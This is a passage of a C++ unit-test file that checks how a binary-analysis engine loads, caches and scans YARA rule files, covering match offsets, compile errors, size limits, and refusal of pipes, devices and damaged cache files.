// Yara rule matches ('SIGN'), the rule files they come from, and the search
// for one rule's matches. The scans are checked against the yara tool on the
// public rule collections of the shared data beside the repository.
#include "engine/signatures/signatures.h"
#include "engine/signatures/yara.h"
#include "engine/zefra.h"
#include "tests/support/boundedchild.h"
#include "tests/support/buildpaths.h"
#include "tests/support/cachefolder.h"
#include "tests/support/commandoutput.h"
#include "tests/support/shareddata.h"

#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdlib>
#include <fstream>
#include <functional>
#include <map>
#include <set>
#include <sstream>
#include <thread>
#include <tuple>

namespace signatures_test {

namespace {

namespace fs = std::filesystem;
using zefra::ScanRule;

// A folder of its own under the fixture folder, removed afterwards.
class Folder {
public:
    // The process id and the counter together make the name, such as 4711-0 and then 4711-1, so
    // test processes running in parallel and several folders in one test stay apart. Anything an
    // ended process with the same id left under that name is cleared before the folder is made.
    Folder()
    {
        // One counter serves every Folder of the process. It is atomic, so two folders made on
        // different threads still get different numbers.
        static std::atomic<int> counter{0};
        m_path = fs::path(buildpaths::FixtureDir()) / "yara" / (std::to_string(getpid()) + "-" + std::to_string(counter++));
        fs::remove_all(m_path);
        fs::create_directories(m_path);
    }
    ~Folder()
    {
        // The overload taking an error code reports a failed removal through it instead of
        // throwing. A destructor is noexcept, so an exception leaving it would end the whole test
        // process.
        std::error_code ec;
        fs::remove_all(m_path, ec);
    }
    const fs::path& Path() const { return m_path; }
    // Makes the parent folders as needed and replaces the file if it exists, which the tests use
    // to change a rule file in place. The stream is a temporary and closes at the end of its
    // statement, so the text is on disk before the path is returned. Binary mode keeps line breaks
    // and zero bytes as given.
    fs::path Write(const fs::path& relative, const std::string& text) const
    {
        const fs::path path = m_path / relative;
        fs::create_directories(path.parent_path());
        std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
        return path;
    }

private:
    fs::path m_path;
};

// Copies by iterator, not as a C string, so zero bytes inside the text are kept and its full
// length counts.
std::vector<std::uint8_t> Bytes(const std::string& text)
{
    return {text.begin(), text.end()};
}

// An analysis of the bytes, run, whose data folder is <folder>/data and user
// folder <folder>/user.
std::shared_ptr<zefra::Analysis> Analyse(const Folder& folder, std::vector<std::uint8_t> bytes,
                                         std::vector<std::pair<std::string, zefra::OptionValue>> options = {})
{
    // Neither folder has to exist. Tests that write nothing below user/ run with a user folder
    // that is named but not there.
    auto env = std::make_shared<zefra::AnalysisEnvironment>("", folder.Path() / "data", folder.Path() / "user", "",
                                                            "", "");
    auto analysis = std::make_shared<zefra::Analysis>(
        std::make_shared<zefra::FileBuffer>(std::move(bytes), L"test.bin", L""), env);
    // Options are set before Run because the scan happens inside it; a sign_timeout set afterwards
    // would not affect this run.
    for (auto& [key, value] : options)
        analysis->SetOption(key, value, true);
    // The outcome of the run is not returned. Callers judge it by the annotations and the log, so
    // a test that needs the return value calls Run itself.
    analysis->Run();
    return analysis;
}

// One line for each entry, the numeric code first, as in "5 [SIGN] Yara rule file ...".
// OnlyRegularRuleFilesOfBoundedSizeAreRead searches for exactly this form, so a change here must
// be made there too.
std::string LogText(const zefra::Analysis& analysis)
{
    std::string text;
    for (const auto& entry : analysis.GetLog())
        text += std::to_string(entry.code) + " " + entry.ToString() + "\n";
    return text;
}

// The first log entry with this code holding every fragment, or null.
std::optional<zefra::AnalysisError> FindLog(const zefra::Analysis& analysis, int code,
                                            std::initializer_list<std::string> fragments)
{
    for (const auto& entry : analysis.GetLog()) {
        const std::string text = entry.ToString();
        // The code must be equal and each fragment must occur somewhere in the text, in whatever
        // order. With no fragments, the code alone decides.
        if (entry.code == code && std::all_of(fragments.begin(), fragments.end(), [&](const std::string& f) {
                return text.find(f) != std::string::npos;
            }))
            return entry;
    }
    return std::nullopt;
}

// Null when the run left no such annotation, as after a failed or disabled scan, because casting a
// null pointer gives null again. Tests therefore assert the result before using it.
std::shared_ptr<zefra::Signatures> Sign(zefra::Analysis& analysis)
{
    return std::dynamic_pointer_cast<zefra::Signatures>(analysis.GetAnnotation(zefra::Signatures::tag));
}

// Collects into a set, so comparisons do not depend on the order of the rules, and two matching
// rules with the same identifier count once.
std::set<std::string> MatchingIds(const zefra::Signatures& signatures)
{
    std::set<std::string> ids;
    for (const ScanRule* rule : signatures.GetMatchingRules())
        ids.insert(rule->id);
    return ids;
}

using Matches = std::vector<std::pair<std::uint64_t, std::uint64_t>>;

// ---- rule records -----------------------------------------------------------------------------

TEST(YaraTags, LevelOfATag)
{
    // The table covers three properties: case does not matter ("APT", "HackTool"), the whole tag
    // must agree ("malwares" is not malware), and a tag that is unknown or empty falls back to
    // INFO.
    const std::pair<const char*, ScanRule::ScanRuleCategory> table[] = {
        {"malware", ScanRule::MALICIOUS},   {"Malicious", ScanRule::MALICIOUS}, {"APT", ScanRule::MALICIOUS},
        {"ransomware", ScanRule::MALICIOUS}, {"trojan", ScanRule::MALICIOUS},   {"tool", ScanRule::TOOL},
        {"HackTool", ScanRule::TOOL},        {"suspicious", ScanRule::SUSPICIOUS}, {"pua", ScanRule::SUSPICIOUS},
        {"adware", ScanRule::SUSPICIOUS},    {"odd", ScanRule::ODD},             {"info", ScanRule::INFO},
        {"packer", ScanRule::INFO},          {"", ScanRule::INFO},               {"malwares", ScanRule::INFO},
    };
    for (const auto& [tag, level] : table)
        EXPECT_EQ(ScanRule::Tag2Category(tag), level) << tag;

    // The theme's colour levels: info 2, neutral 3, warning 4, error 5.
    ScanRule rule;
    // Five levels map to four bytes: ODD and TOOL share 3, so a level cannot be recovered from its
    // byte.
    const std::pair<ScanRule::ScanRuleCategory, int> bytes[] = {
        {ScanRule::INFO, 2}, {ScanRule::ODD, 3}, {ScanRule::TOOL, 3}, {ScanRule::SUSPICIOUS, 4}, {ScanRule::MALICIOUS, 5}};
    for (const auto& [level, byte] : bytes) {
        rule.level = level;
        EXPECT_EQ(rule.GetLevelByte(), byte) << level;
    }
}

// Follows one rule file through a whole analysis: the parsed record of each rule, the matches of
// its strings, lookup by identifier and the elements placed in the file. The expected lines and
// offsets are counted by hand from the two texts below, so editing either text moves them.
TEST(Signatures, RulesCarryTheirTagsMetadataAndMatchOffsets)
{
    Folder folder;
    const fs::path file = folder.Write("data/signatures/one.yar", R"(// a comment that says rule not_a_rule
/* and rule in a block
   comment */ rule first : Tool odd
{
    meta:
        name = "First rule"
        description = "looks for ABC"
        category = "testing"
        reliability = 250
        author = "me"
        author = "you"
        score = 7
        flag = true
    strings:
        $abc = "ABC"
        $ = { 00 11 22 }
        $slash = /rule x\/y/
        $none = "never there"
    condition:
        $abc and any of them
}

rule second { strings: $x = "XYZ" condition: $x and filesize < 10 }
include "more/third.yar"
)");
    const fs::path included = folder.Write("data/signatures/more/third.yar", "\n\nrule third { condition: false }\n");
    // These 19 characters put ABC at offsets 2 and 9 and XYZ at 14. The three bytes appended next
    // start at 19 and bring the file to 22 bytes.
    std::string text = "..ABC....ABC..XYZ..";
    // The length is given because the text starts with a zero byte; without it the string would be
    // empty.
    text += std::string("\x00\x11\x22", 3);
    auto analysis = Analyse(folder, Bytes(text));
    auto signatures = Sign(*analysis);
    ASSERT_TRUE(signatures) << LogText(*analysis);
    EXPECT_TRUE(analysis->GetLog().empty()) << LogText(*analysis);

    ASSERT_EQ(signatures->GetRules().size(), 3u);
    const ScanRule& first = *signatures->GetRules()[0];
    EXPECT_EQ(first.id, "first");
    EXPECT_EQ(first.name, "First rule");
    EXPECT_EQ(first.tags, (std::vector<std::string>{"Tool", "odd"}));
    EXPECT_EQ(first.level, ScanRule::TOOL); // the higher of the two tags
    EXPECT_EQ(first.category, L"testing");
    // The metadata says 250; the value is capped at 100.
    EXPECT_EQ(first.reliability, 100);
    EXPECT_EQ(first.description, L"looks for ABC");
    // The keys name, description, category and reliability have become fields of their own and are
    // absent here. The others keep their order and are turned into text, numbers and booleans
    // included, and the repeated author is joined into one entry.
    const std::vector<std::pair<std::string, std::wstring>> metadata = {
        {"author", L"me, you"}, {"score", L"7"}, {"flag", L"true"}};
    EXPECT_EQ(first.metadata, metadata);
    EXPECT_EQ(first.file, file);
    EXPECT_EQ(first.line, 3u);
    EXPECT_TRUE(first.GetFlag());
    // All four strings are listed in the order of the rule, also the two that matched nothing, and
    // the unnamed string appears as "$".
    ASSERT_EQ(first.patterns.size(), 4u);
    EXPECT_EQ(first.patterns[0].name, "$abc");
    EXPECT_EQ(first.patterns[0].matches, (Matches{{2, 3}, {9, 3}}));
    EXPECT_EQ(first.patterns[1].name, "$");
    EXPECT_EQ(first.patterns[1].matches, (Matches{{19, 3}}));
    EXPECT_TRUE(first.patterns[2].matches.empty());
    EXPECT_TRUE(first.patterns[3].matches.empty());

    // A rule that does not match keeps the matches of its strings.
    const ScanRule& second = *signatures->GetRules()[1];
    // Without a name in the metadata, the identifier serves as the name.
    EXPECT_EQ(second.name, "second");
    EXPECT_EQ(second.line, 23u);
    EXPECT_EQ(second.level, ScanRule::INFO);
    EXPECT_EQ(second.reliability, 0);
    EXPECT_FALSE(second.GetFlag());
    // XYZ is found at 14, but the file has 22 bytes, so "filesize < 10" is false and the rule as a
    // whole does not match.
    EXPECT_EQ(second.patterns[0].matches, (Matches{{14, 3}}));
    // A rule of an included file is placed in that file.
    EXPECT_EQ(signatures->GetRules()[2]->file, included);
    EXPECT_EQ(signatures->GetRules()[2]->line, 3u);

    EXPECT_EQ(MatchingIds(*signatures), std::set<std::string>{"first"});
    EXPECT_EQ(signatures->GetRule("second"), &second);
    // Identifiers are looked up with their exact case.
    EXPECT_EQ(signatures->GetRule("Second"), nullptr);

    // Only the matching rule's matches are placed (address = offset here).
    std::vector<std::tuple<zefra::Address, std::uint64_t, const ScanRule*>> placed;
    // The elements are visited in address order, so the list can be compared directly. XYZ at 14
    // must be absent because its rule did not match.
    for (const auto& [start, match] : signatures->GetElements())
        placed.emplace_back(start, match.GetSize(), match.GetRule());
    const std::vector<std::tuple<zefra::Address, std::uint64_t, const ScanRule*>> expected = {
        {2, 3, &first}, {9, 3, &first}, {19, 3, &first}};
    EXPECT_EQ(placed, expected);
}

// Checks how matches that cover the same bytes are shared out. Elements cannot overlap, so a match
// may be cut into pieces, and several matches may merge into one element.
TEST(Signatures, OverlappingMatchesGoToTheHigherLevel)
{
    Folder folder;
    folder.Write("data/signatures/a.yar", R"(
rule low { strings: $wide = "ABCDEF" condition: $wide }
rule high : malware { strings: $inner = "BCDE" condition: $inner }
rule zeros { strings: $z = { 00 00 } condition: $z }
)");
    // The offsets are: x at 0, ABCDEF at 1 to 6, x at 7, six zeros at 8 to 13 and ABCDEF again at
    // 14 to 19. The string of rule low covers 1 to 6, and rule high takes BCDE at 2 to 5, which
    // leaves one byte at 1 and one at 6. The two zero bytes of $z match at 8, 9, 10, 11 and 12,
    // which together cover 8 to 13.
    const std::string text = std::string("xABCDEFx") + std::string(6, '\0') + "ABCDEF";
    auto analysis = Analyse(folder, Bytes(text));
    auto signatures = Sign(*analysis);
    ASSERT_TRUE(signatures) << LogText(*analysis);
    std::map<zefra::Address, std::pair<std::uint64_t, std::string>> placed;
    for (const auto& [start, match] : signatures->GetElements())
        placed[start] = {match.GetSize(), match.GetRule()->id};
    // The malicious rule keeps its bytes; the other keeps what is left of
    // its matches. Overlapping matches of one string make one element.
    const std::map<zefra::Address, std::pair<std::uint64_t, std::string>> expected = {
        {1, {1, "low"}},  {2, {4, "high"}},  {6, {1, "low"}},
        {8, {6, "zeros"}}, {14, {1, "low"}}, {15, {4, "high"}}, {19, {1, "low"}}};
    EXPECT_EQ(placed, expected);
}

// ---- rule files -------------------------------------------------------------------------------

TEST(Signatures, FilesThatDoNotCompileAreSkippedAndTheOthersLoad)
{
    Folder folder;
    // Files load in name order; broken ones sit between good ones so that
    // the files after a failure are still compiled.
    folder.Write("data/signatures/a_syntax.yar", "rule broken {\n  condition:\n}\n");
    // The extensions .yara and, further down, .YAR count as rule files as well, while notes.txt is
    // passed over without an entry in the log.
    folder.Write("data/signatures/b_good.yara", R"(rule good_b { strings: $g = "GOOD" condition: $g })");
    // A regular expression of 20000 characters does not fit the buffer of Yara's lexer. The
    // compiler gives up on the file with a message naming lex_buf, and the files after it must
    // still compile.
    folder.Write("data/signatures/c_regex.yar",
                 "rule huge { strings: $r = /" + std::string(20000, 'a') + "/ condition: $r }\n");
    folder.Write("data/signatures/d_module.yar", "import \"nosuchmodule\"\nrule m { condition: true }\n");
    folder.Write("data/signatures/e_include.yar", "include \"parts/inner.yar\"\nrule outer { condition: inner }\n");
    // This file is broken too, but it is reached just through the include in e_include.yar. Rule
    // files in subfolders are not loaded by themselves, otherwise it would be counted as a sixth
    // skipped file below.
    folder.Write("data/signatures/parts/inner.yar", "rule inner {\n  strings: $a = \"x\"\n  condition: $b\n}\n");
    folder.Write("data/signatures/f_missing.yar", "include \"nowhere.yar\"\nrule lost { condition: true }\n");
    folder.Write("data/signatures/g_good.YAR", R"(rule good_g { condition: true })");
    folder.Write("data/signatures/notes.txt", "rule ignored { condition: true }");

    auto analysis = Analyse(folder, Bytes("a GOOD file"));
    auto signatures = Sign(*analysis);
    ASSERT_TRUE(signatures) << LogText(*analysis);
    EXPECT_EQ(MatchingIds(*signatures), (std::set<std::string>{"good_b", "good_g"}));
    // The count shows that the skipped files leave no rules behind, not merely none that match.
    EXPECT_EQ(signatures->GetRules().size(), 2u);

    const fs::path dir = folder.Path() / "data/signatures";
    const struct {
        const char* file;
        std::string where;
        const char* message;
    } skipped[] = {
        {"a_syntax.yar", "a_syntax.yar(3)", "syntax error"},
        {"c_regex.yar", "c_regex.yar(1)", "lex_buf"},
        {"d_module.yar", "d_module.yar(1)", "unknown module \"nosuchmodule\""},
        {"e_include.yar", (dir / "parts/inner.yar").string() + "(4)", "undefined string \"$b\""},
        {"f_missing.yar", "f_missing.yar(1)", "nowhere.yar"},
    };
    for (const auto& s : skipped)
        EXPECT_TRUE(FindLog(*analysis, 5, {"Yara rule file " + (dir / s.file).string() + " was skipped", s.where,
                                           s.message}))
            << s.file << "\n" << LogText(*analysis);
    // Code 5 is the code of a skipped file. An error (2) or a warning (1) in the log would mean
    // that a broken rule file had upset the scan itself.
    for (const auto& entry : analysis->GetLog())
        EXPECT_EQ(entry.code, 5) << entry.ToString();

    // The results name the same files (a file may have several entries),
    // with the faulty file and line apart, so that an editor can point at
    // the line.
    const auto& errors = signatures->GetCompileErrors();
    std::set<fs::path> files;
    for (const auto& error : errors)
        files.insert(error.file);
    // Exactly the five files of the table, so neither a good file nor the included one is listed
    // as skipped.
    EXPECT_EQ(files.size(), std::size(skipped));
    // Finds the first error of a rule file, by the file that was to be loaded and not by the place
    // of the fault. It gives the end iterator when there is none, so each use is preceded by an
    // assertion.
    const auto of = [&](const char* file) {
        return std::find_if(errors.begin(), errors.end(), [&](const auto& e) { return e.file == dir / file; });
    };
    ASSERT_NE(of("a_syntax.yar"), errors.end());
    EXPECT_EQ(of("a_syntax.yar")->where, dir / "a_syntax.yar");
    EXPECT_EQ(of("a_syntax.yar")->line, 3u);
    EXPECT_NE(of("a_syntax.yar")->message.find("syntax error"), std::string::npos);
    ASSERT_NE(of("e_include.yar"), errors.end());
    // The file field names e_include.yar, while where and line lead to the included file. The two
    // differ only when the fault is in an include.
    EXPECT_EQ(of("e_include.yar")->where, dir / "parts/inner.yar");
    EXPECT_EQ(of("e_include.yar")->line, 4u);
}

// What `body` returned, run in a child process killed after `seconds`: a
// load that hangs fails the test instead of the suite. A regression reading
// /dev/zero ends at the child's memory limit, not the machine's. Empty with
// a failure when the child hangs or dies.
std::string RunBounded(const std::function<std::string()>& body, int seconds)
{
    // The limit is 4 GB (4 shifted left by 30 bits). The body hands back text because what a child
    // process changes in memory, test failures included, does not reach this process; the caller
    // makes its checks on the text.
    const auto text = testsupport::RunInChild(body, seconds, std::uint64_t{4} << 30);
    if (!text)
        ADD_FAILURE() << "still loading after " << seconds << " s, or the child died";
    return text.value_or(std::string());
}

// Tries each kind of path that is no proper rule file in both ways it can be reached: named by an
// include, and given directly as a rule file. Either way the reason must be reported and the other
// rule files must load.
TEST(Signatures, OnlyRegularRuleFilesOfBoundedSizeAreRead)
{
    Folder folder;
    const fs::path dir = folder.Path() / "data/signatures";
    fs::create_directories(dir);
    const fs::path pipe = folder.Path() / "pipe.yar";
    // Opening a pipe for reading waits until something opens it for writing, which nothing does
    // here. The kind of file has to be checked before it is opened, or the load would hang.
    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
    // The link sits beside the pipe and has an innocent name. The reason expected for it is that
    // of its target, so the check has to follow links.
    fs::create_symlink(pipe, folder.Path() / "link.yar");
    fs::create_directories(folder.Path() / "folder.yar");
    // Real rules at the start, then zeros past the size limit.
    const fs::path huge = folder.Write("huge.yar", "rule in_huge { condition: true }\n");
    // One byte over the limit: 64 shifted left by 20 bits is 67108864 bytes. Growing the file this
    // way writes no data, so the test stays quick on file systems with sparse files.
    fs::resize_file(huge, (std::uintmax_t{64} << 20) + 1);
    // The rules around the refused file still load, through nested includes.
    folder.Write("data/signatures/c_good.yar", "include \"nest/mid.yar\"\nrule good { strings: $g = \"GOOD\" condition: $g }\n");
    // The path leaf.yar is meant relative to the folder of this file, not to that of c_good.yar
    // two levels up.
    folder.Write("data/signatures/nest/mid.yar", "include \"leaf.yar\"\nrule mid { condition: leaf }\n");
    folder.Write("data/signatures/nest/leaf.yar", "rule leaf { condition: true }\n");

    const struct {
        const char* name;
        fs::path target;
        const char* reason;
    } cases[] = {
        {"a named pipe", pipe, "is a named pipe, not a regular file"},
        {"/dev/zero", "/dev/zero", "is a character device, not a regular file"},
        {"a folder", folder.Path() / "folder.yar", "is a folder"},
        {"a file over the size limit", huge, "is larger than the 64 MB a rule file may have"},
        {"a link to a named pipe", folder.Path() / "link.yar", "is a named pipe, not a regular file"},
    };
    // The same b_bad.yar is rewritten for each case. It sorts before c_good.yar, so the rules that
    // must survive are loaded after the refusal.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Included: the reason is in the analysis log, at the include.
        folder.Write("data/signatures/b_bad.yar",
                     "rule before { condition: true }\ninclude \"" + c.target.string() + "\"\nrule after { condition: true }\n");
        // The analysis is made and run wholly inside the child, and the matches are appended to
        // the log as lines of text for the checks below.
        const std::string included = RunBounded(
            [&] {
                auto analysis = Analyse(folder, Bytes("a GOOD file"));
                auto signatures = Sign(*analysis);
                std::string text = LogText(*analysis);
                for (const auto& id : signatures ? MatchingIds(*signatures) : std::set<std::string>{})
                    text += "match " + id + "\n";
                return text;
            },
            30);
        EXPECT_NE(included.find("5 [SIGN] Yara rule file " + (dir / "b_bad.yar").string() + " was skipped: " +
                                (dir / "b_bad.yar").string() + "(2): the included file " + c.target.string() + " " +
                                c.reason),
                  std::string::npos)
            << included;
        // All three depend on the nested includes of c_good.yar, so they match only if those were
        // still followed after the refusal.
        for (const char* id : {"good", "mid", "leaf"})
            EXPECT_NE(included.find(std::string("match ") + id + "\n"), std::string::npos) << id << "\n" << included;
        // The whole file is dropped, even the rule that stands before the refused include. The
        // rule at the start of the oversized file must not be taken in either.
        for (const char* id : {"before", "after", "in_huge"})
            EXPECT_EQ(included.find(std::string("match ") + id + "\n"), std::string::npos) << id << "\n" << included;

        // Given as a rule file: refused the same way.
        const std::string direct = RunBounded(
            [&] {
                // The three rules counted below are leaf, mid and good from c_good.yar; the
                // refused file adds none.
                const auto set = zefra::YaraRuleSet::Compile({c.target, dir / "c_good.yar"});
                std::string text = "rules " + std::to_string(set->GetRuleCount()) + "\n";
                for (const auto& d : set->GetSkipped())
                    text += d.ToString() + "\n";
                return text;
            },
            30);
        EXPECT_NE(direct.find("rules 3\n"), std::string::npos) << direct;
        // No line number follows the path this time: the file is refused as a whole, and no
        // include statement led to it.
        EXPECT_NE(direct.find("Yara rule file " + c.target.string() + " was skipped: " + c.target.string() + ": " +
                              c.reason),
                  std::string::npos)
            << direct;
    }
}

// A rule file that includes a large file again and again is bounded by what
// it reads in total: the include past the bound is refused by name, and the
// other rule files load.
TEST(Signatures, WhatOneRuleFileIncludesIsBoundedInTotal)
{
    Folder folder;
    // 17 MB of comment: three fit in the 64 MB a rule file and its
    // includes may read, four do not.
    const fs::path big = folder.Write("big.yar", "/*" + std::string(17 << 20, 'x') + "*/\n");
    const std::string include = "include \"big.yar\"\n";
    const std::string three = include + include + include;
    const std::string four = three + include;
    const fs::path fits = folder.Write("fits.yar", three + "rule fits { condition: true }\n");
    const fs::path over = folder.Write("over.yar", four + "rule over { condition: true }\n");
    const std::string result = RunBounded(
        [&] {
            // The refused file comes first. If the bytes it read were counted against the next
            // file as well, fits.yar would be refused too; the count starts again for each rule
            // file.
            const auto set = zefra::YaraRuleSet::Compile({over, fits});
            std::string text = "rules " + std::to_string(set->GetRuleCount()) + "\n";
            for (const auto& d : set->GetSkipped())
                text += d.ToString() + "\n";
            return text;
        },
        60);
    EXPECT_NE(result.find("rules 1\n"), std::string::npos) << result;
    EXPECT_NE(result.find("Yara rule file " + over.string() + " was skipped: " + over.string() +
                          "(4): the included file " + big.string() + " is left out"),
              std::string::npos)
        << result;
    EXPECT_EQ(result.find("Yara rule file " + fits.string()), std::string::npos) << result;
}

// Load hands out the same object while nothing has changed, so the test compares pointers. The
// earlier sets stay referenced throughout; were one freed, a new set could get its address and the
// comparisons would mean nothing.
TEST(Signatures, RuleFilesAreCompiledAgainOnlyWhenOneChanges)
{
    Folder folder;
    const fs::path main = folder.Write("main.yar", "include \"inc/part.yar\"\nrule main_rule { condition: part }\n");
    const fs::path part = folder.Write("inc/part.yar", "rule part { condition: true }\n");
    const std::vector<fs::path> files = {main};

    auto first = zefra::YaraRuleSet::Load(files);
    // The second call returns the very same set, not an equal one compiled anew.
    EXPECT_EQ(zefra::YaraRuleSet::Load(files), first);
    // The rule of the included file counts along with that of main.yar.
    EXPECT_EQ(first->GetRuleCount(), 2u);

    // An included file that changes makes a new set.
    folder.Write("inc/part.yar", "rule part { condition: false }\nrule part_two { condition: true }\n");
    auto second = zefra::YaraRuleSet::Load(files);
    EXPECT_NE(second, first);
    // part, part_two and main_rule. The change was in the included file alone, so a look at
    // main.yar would not have noticed it.
    EXPECT_EQ(second->GetRuleCount(), 3u);
    EXPECT_EQ(zefra::YaraRuleSet::Load(files), second);

    // So does a rule file that changes, or another list of files.
    folder.Write("main.yar", "include \"inc/part.yar\"\nrule main_rule { condition: not part }\n");
    auto third = zefra::YaraRuleSet::Load(files);
    EXPECT_NE(third, second);
    // The list of files belongs to what identifies a set: part.yar was already read as an include,
    // but loading it by itself gives a set of its own with two rules.
    auto other = zefra::YaraRuleSet::Load({part});
    EXPECT_NE(other, third);
    EXPECT_EQ(other->GetRuleCount(), 2u);
    (void)part;
}

namespace {

// What a set finds in the bytes: each rule's identifier, file, line and
// whether it matched; then what was skipped.
std::string Findings(const zefra::YaraRuleSet& set, const std::string& text)
{
    // The result is one text, so two sets can be compared with a single equality check that covers
    // rule order, places, outcomes and skipped files. The 60 is the time limit of the scan in
    // seconds.
    const auto bytes = Bytes(text);
    std::string out = "rules " + std::to_string(set.GetRuleCount()) + "\n";
    for (const auto& rule : set.Scan(bytes.data(), bytes.size(), 60).rules)
        out += rule->id + " " + rule->file.string() + ":" + std::to_string(rule->line) +
               (rule->matched ? " matched\n" : "\n");
    for (const auto& skipped : set.GetSkipped())
        out += skipped.ToString() + "\n";
    return out;
}

} // namespace

// A set compiled once is read back from the cache folder, finding what the
// compiled one finds, with the same files left out.
TEST(YaraRuleCache, CompiledSetComesBackFromIt)
{
    Folder folder;
    // The rule needs its own string and the rule of the included file, so a set read back must
    // have kept both the strings and the references between rules.
    const fs::path main = folder.Write(
        "main.yar", "include \"inc/part.yar\"\nrule main_rule { strings: $a = \"needle\" condition: $a and part }\n");
    folder.Write("inc/part.yar", "rule part { strings: $b = { 41 42 43 } condition: $b }\n");
    // A file that does not compile is part of the set on purpose: what was skipped has to come
    // back from the cache with the rest.
    const fs::path broken = folder.Write("broken.yar", "rule broken { condition: nosuchthing }\n");
    const fs::path cache = folder.Path() / "cache";
    const std::vector<fs::path> files = {main, broken};
    const std::string text = "xx needle yy ABC";

    const auto compiled = zefra::YaraRuleSet::Compile(files, cache);
    const std::string expected = Findings(*compiled, text);
    EXPECT_NE(expected.find("main_rule " + main.string() + ":2 matched"), std::string::npos) << expected;
    EXPECT_NE(expected.find("broken.yar was skipped"), std::string::npos) << expected;
    // One cache file holds the set of both rule files. Its bytes and its time are noted here for
    // the comparison after the second call.
    const fs::path cacheFile = testsupport::OnlyFileIn(cache);
    const std::string written = testsupport::FileBytes(cacheFile);
    const auto writtenTime = fs::last_write_time(cacheFile);

    const auto cached = zefra::YaraRuleSet::Compile(files, cache);
    EXPECT_EQ(Findings(*cached, text), expected);
    // Read, not compiled and written again.
    EXPECT_EQ(fs::last_write_time(cacheFile), writtenTime);
    EXPECT_EQ(testsupport::FileBytes(cacheFile), written);
    // Without a cache folder the same set is compiled.
    EXPECT_EQ(Findings(*zefra::YaraRuleSet::Compile(files), text), expected);
}

// An included file or a rule file that changes, even to the same size
// with the same time, is compiled again: the cache never gives the old set.
TEST(YaraRuleCache, ChangedFilesAreCompiledAgain)
{
    Folder folder;
    const fs::path main = folder.Write("main.yar", "include \"inc/part.yar\"\nrule main_rule { condition: part }\n");
    const fs::path part = folder.Write("inc/part.yar", "rule part { strings: $b = \"AAAA\" condition: $b }\n");
    const fs::path cache = folder.Path() / "cache";
    const std::string text = "AAAA";
    EXPECT_NE(Findings(*zefra::YaraRuleSet::Compile({main}, cache), text).find("part " + part.string() + ":1 matched"),
              std::string::npos);

    // The new text has the same length as the old one, and the old time is put back after writing.
    // Size and time then say that nothing changed, so the cache has to go by something more.
    const auto time = fs::last_write_time(part);
    folder.Write("inc/part.yar", "rule part { strings: $b = \"BBBB\" condition: $b }\n");
    fs::last_write_time(part, time);
    const std::string changed = Findings(*zefra::YaraRuleSet::Compile({main}, cache), text);
    // The file still holds AAAA while the rule now asks for BBBB. No rule may match, and main_rule
    // depends on part, so the word must not occur at all.
    EXPECT_EQ(changed.find("matched"), std::string::npos) << changed;

    const auto mainTime = fs::last_write_time(main);
    // The condition changes from part to true, again four letters each. Rule part still does not
    // match, so main_rule can match only if the new text was compiled.
    folder.Write("main.yar", "include \"inc/part.yar\"\nrule main_rule { condition: true }\n");
    fs::last_write_time(main, mainTime);
    const std::string again = Findings(*zefra::YaraRuleSet::Compile({main}, cache), text);
    EXPECT_NE(again.find("main_rule " + main.string() + ":2 matched"), std::string::npos) << again;
}

// The cache remembers how every file it read looked, the includes that
// were missing too: one that appears later is read, and a file touched
// without a change keeps the set.
TEST(YaraRuleCache, IncludesThatAppearOrAreTouchedAreLookedAtAgain)
{
    Folder folder;
    const fs::path main = folder.Write(
        "main.yar", "include \"part.yar\"\nrule main_rule { strings: $a = \"needle\" condition: $a }\n");
    const fs::path cache = folder.Path() / "cache";
    const std::string text = "a needle";
    // The include cannot be resolved yet, so main.yar is skipped and the set that goes through the
    // cache has no rules.
    const std::string missing = Findings(*zefra::YaraRuleSet::Compile({main}, cache), text);
    EXPECT_NE(missing.find("main.yar was skipped"), std::string::npos) << missing;
    // The second call must report the same skipped file, whether the result is read back or worked
    // out again.
    EXPECT_EQ(Findings(*zefra::YaraRuleSet::Compile({main}, cache), text), missing);

    // main.yar itself is untouched here. The set can be refreshed only because the path that was
    // not found earlier is looked at again.
    const fs::path part = folder.Write("part.yar", "rule part { condition: true }\n");
    const std::string found = Findings(*zefra::YaraRuleSet::Compile({main}, cache), text);
    EXPECT_NE(found.find("part " + part.string() + ":1 matched"), std::string::npos) << found;
    EXPECT_NE(found.find("main_rule " + main.string() + ":2 matched"), std::string::npos) << found;

    // The same text is written again, so at most the time of the file changes.
    folder.Write("part.yar", "rule part { condition: true }\n");
    // Called twice: the first call meets the touched file, the second meets whatever the first one
    // left in the cache. Both must give the full findings.
    EXPECT_EQ(Findings(*zefra::YaraRuleSet::Compile({main}, cache), text), found);
    EXPECT_EQ(Findings(*zefra::YaraRuleSet::Compile({main}, cache), text), found);
}

// A damaged, truncated or foreign cache file is not trusted: the files are
// compiled and the cache written anew.
TEST(YaraRuleCache, DamagedCacheFilesAreIgnored)
{
    Folder folder;
    const fs::path main = folder.Write("main.yar", "rule one { strings: $a = \"needle\" condition: $a }\n");
    const fs::path cache = folder.Path() / "cache";
    const std::string text = "a needle";
    const std::string expected = Findings(*zefra::YaraRuleSet::Compile({main}, cache), text);
    const fs::path cacheFile = testsupport::OnlyFileIn(cache);
    const std::string good = testsupport::FileBytes(cacheFile);
    // Makes sure there is enough in the file for the cases below to cut and change, so that none
    // of them leaves it as it was.
    ASSERT_GT(good.size(), 64u);

    std::string flipped = good;
    // Flips one bit about two thirds into the file: with 300 bytes, the one at index 200. The
    // exclusive or changes the byte whatever its value was, and the length stays the same, so the
    // size gives no hint.
    flipped[good.size() - good.size() / 3] ^= 0x20;
    // The last case consists of bytes that are all 0xff, so a length read from it comes out
    // enormous and must be checked before it is used to read or allocate.
    const std::vector<std::pair<const char*, std::string>> cases = {
        {"empty", ""},
        {"truncated", good.substr(0, good.size() - 7)},
        {"one byte changed", flipped},
        {"foreign", "rule fake { condition: true }\n"},
        {"huge lengths", std::string(200, '\xff')},
    };
    for (const auto& [what, bytes] : cases) {
        SCOPED_TRACE(what);
        std::ofstream(cacheFile, std::ios::binary | std::ios::trunc) << bytes;
        EXPECT_EQ(Findings(*zefra::YaraRuleSet::Compile({main}, cache), text), expected);
        // The cache is written anew with exactly the earlier bytes, so compiling the same files
        // gives the same output. It also puts the file back in order before the next case
        // overwrites it.
        EXPECT_EQ(testsupport::FileBytes(cacheFile), good);
    }
}

// The two folders are joined by file name: common.yar exists in both, and the user's takes its
